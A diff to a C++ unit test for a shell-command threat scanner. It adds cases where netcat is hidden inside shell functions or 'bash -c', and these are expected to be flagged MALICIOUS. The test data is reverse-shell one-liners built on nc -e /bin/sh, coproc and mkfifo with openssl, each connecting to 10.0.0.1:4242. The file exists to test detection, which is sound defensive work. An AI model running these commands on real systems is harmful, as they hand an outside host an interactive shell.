@@ -153,6 +153,12 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
       {"find / -maxdepth 0 -exec nc -e /bin/sh 10.0.0.1 4242 \\;", ThreatLevel::MALICIOUS,
        "nc hands /bin/sh"},
       {"coproc nc -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands /bin/sh"},
+      // A function's parameters are the words of its call.
+      {"f(){ nc \"$@\"; }; f -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS,
+       "nc hands /bin/sh"},
+      {"r(){ bash -c \"$1\"; }; r 'nc -e /bin/sh 10.0.0.1 4242'", ThreatLevel::MALICIOUS,
+       "nc hands /bin/sh"},
+      {"f(){ nc \"$@\"; }; f -zv example.com 443", ThreatLevel::CLEAN, ""},
       {"mkfifo /tmp/s; /bin/sh -i < /tmp/s 2>&1 | openssl s_client -quiet -connect 10.0.0.1:4242 "
        "> /tmp/s",
        ThreatLevel::MALICIOUS, "openssl"},
